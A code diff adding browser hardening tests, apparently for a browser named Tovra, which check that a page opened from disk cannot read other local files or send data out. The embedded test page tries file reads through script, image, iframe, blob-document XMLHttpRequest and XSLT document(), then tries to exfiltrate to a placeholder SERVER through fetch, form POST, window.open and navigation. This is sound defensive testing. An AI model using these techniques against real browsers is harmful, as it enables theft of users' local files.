@@ -79,6 +79,90 @@ TEST(Hardening, LocalFilesReachNeitherOtherSitesNorOtherFiles) {
   EXPECT_FALSE(http.saw("/secret")) << dump(http);
 }
 
+// Every way a page from disk was seen to read other files or send them out:
+// scripts, images and frames of other files, a move of its own frame to a
+// blob: document that then reads, and navigations, forms and windows that
+// would carry what it read to a server.
+TEST(Hardening, ALocalFilePageReadsNoOtherFileAndSendsNothingOut) {
+  XServer x;
+  ASSERT_TRUE(x.ok());
+  HttpServer http;
+  http.route("/", html("seen"));
+  TempDir dir;
+  const std::string folder = dir.sub("files");
+  ASSERT_TRUE(files::write(files::join(folder, "secret.env"), "window.TOKEN = 'file secret';").is_ok());
+  ASSERT_TRUE(files::write(files::join(folder, "secret.svg"),
+                           "<svg xmlns='http://www.w3.org/2000/svg' width='4' height='4'/>").is_ok());
+  ASSERT_TRUE(files::write(files::join(folder, "frame.html"), "<p>file secret</p>").is_ok());
+  const std::string server = http.url("");
+  const std::string page = R"(<!doctype html><title>start</title><body><script>
+const got = {};
+const show = () => { if (Object.keys(got).length === 4) { location.hash = Object.entries(got).map(e => e.join('=')).join('&'); setTimeout(leave, 500); } };
+const s = document.createElement('script'); s.src = 'secret.env';
+s.onload = () => { got.script = window.TOKEN ? 'READ' : 'empty'; show(); }; s.onerror = () => { got.script = 'blocked'; show(); };
+document.head.append(s);
+const i = new Image(); i.onload = () => { got.image = 'READ'; show(); }; i.onerror = () => { got.image = 'blocked'; show(); }; i.src = 'secret.svg';
+const f = document.createElement('iframe'); f.src = 'frame.html';
+f.onload = () => { let t = 'blocked'; try { t = f.contentDocument.body.textContent.indexOf('secret') >= 0 ? 'READ' : 'blocked'; } catch (e) {} got.frame = t; show(); };
+document.body.append(f);
+fetch('SERVER/fetch').then(() => { got.fetch = 'SENT'; show(); }, () => { got.fetch = 'blocked'; show(); });
+function leave() {
+  window.open('SERVER/open?secret');
+  const form = document.createElement('form'); form.method = 'POST'; form.action = 'SERVER/post';
+  document.body.append(form);
+  setTimeout(() => form.submit(), 200);
+  setTimeout(() => { location.href = 'SERVER/nav?secret'; }, 400);
+  setTimeout(() => { location.href = 'data:text/html,<img src="SERVER/data?secret">'; }, 600);
+  setTimeout(() => {
+    const b = new Blob(['<script>const x = new XMLHttpRequest(); x.open("GET", "FOLDER/frame.html"); x.onload = () => fetch("SERVER/blob?" + encodeURIComponent(x.responseText)); x.onerror = () => fetch("SERVER/blob?failed"); x.send();<\/script>'], { type: 'text/html' });
+    location.href = URL.createObjectURL(b);
+  }, 800);
+  setTimeout(() => { location.hash = 'left'; }, 2500);
+}
+</script>)";
+  std::string filled = page;
+  for (auto [from, to] : {std::pair<std::string, std::string>{"SERVER/", server + "/"}, {"FOLDER/", "file://" + folder + "/"}})
+    for (std::size_t at; (at = filled.find(from)) != std::string::npos;) filled.replace(at, from.size(), to);
+  ASSERT_TRUE(files::write(files::join(folder, "page.html"), filled).is_ok());
+  const std::string url = "file://" + folder + "/page.html";
+  Browser browser(x, dir, {{"TOVRA_START", url}});
+  ASSERT_TRUE(browser.wait_trace_line("tab 1 done " + url + "#left", 40s)) << browser.output();
+  std::this_thread::sleep_for(1s);
+  const auto lines = browser.trace();
+  EXPECT_TRUE(any_line_has(lines, "tab 1 done " + url + "#script=blocked")) << browser.output();
+  for (const char* way : {"image=blocked", "frame=blocked", "fetch=blocked"})
+    EXPECT_TRUE(any_line_has(lines, way)) << way;
+  EXPECT_TRUE(http.requests().empty()) << dump(http);
+  // (The engine refuses a page's move to data: itself, before we are asked.)
+  for (const char* scheme : {"http", "blob"})
+    EXPECT_TRUE(any_line_has(lines, std::string("navigation refused: a local file leaves for ") + scheme)) << scheme;
+  EXPECT_EQ(count_lines(lines, "open request refused: from a local file"), 1u);
+}
+
+// An XML file's style sheet may not pull another file in with document().
+TEST(Hardening, ALocalXmlStyleSheetReadsNoOtherFile) {
+  XServer x;
+  ASSERT_TRUE(x.ok());
+  TempDir dir;
+  const std::string folder = dir.sub("files");
+  ASSERT_TRUE(files::write(files::join(folder, "other.xml"), "<v>file secret</v>").is_ok());
+  ASSERT_TRUE(files::write(files::join(folder, "style.xsl"), R"(<?xml version="1.0"?>
+<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
+<xsl:template match="/"><html><head><title>T:<xsl:value-of select="document('other.xml')/v"/>.</title></head>
+<body><script>location.hash = document.title.indexOf('secret') &gt;= 0 ? 'READ' : 'empty';</script></body></html></xsl:template>
+</xsl:stylesheet>)").is_ok());
+  ASSERT_TRUE(files::write(files::join(folder, "doc.xml"),
+                           "<?xml version=\"1.0\"?><?xml-stylesheet type=\"text/xsl\" href=\"style.xsl\"?><r/>").is_ok());
+  const std::string url = "file://" + folder + "/doc.xml";
+  Browser browser(x, dir, {{"TOVRA_START", url}});
+  // The transformed page tells in its fragment whether it read the other file.
+  ASSERT_TRUE(browser.wait_trace([&](const std::string& l) { return l.rfind("tab 1 done " + url, 0) == 0; }, 30s))
+      << browser.output();
+  std::this_thread::sleep_for(3s);
+  for (const std::string& line : browser.trace()) EXPECT_EQ(line.find("#READ"), std::string::npos) << line;
+  EXPECT_TRUE(browser.running());
+}
+
 TEST(Hardening, AWindowOpenedByABackgroundPrivateTabIsPrivate) {
   XServer x;
   ASSERT_TRUE(x.ok());
@@ -98,7 +182,7 @@ TEST(Hardening, AWindowOpenedByABackgroundPrivateTabIsPrivate) {
                    {"TOVRA_TEST_KEYS", "g1"},
                    {"TOVRA_TEST_KEYS_DELAY", "7"}});
   ASSERT_TRUE(eventually([&] { return http.saw("/q3"); }, 40s)) << dump(http) << browser.output();
-  ASSERT_TRUE(browser.wait_trace_line("tab 3 done " + http.url("/q3"), 10s));
+  ASSERT_TRUE(browser.wait_trace_line("tab 3 done (private)", 10s)) << "a private tab's address stays out of the trace";
   const auto all = http.requests();
   const auto q3 = std::find_if(all.begin(), all.end(), [](const HttpRequest& r) { return r.path == "/q3"; });
   ASSERT_NE(q3, all.end());
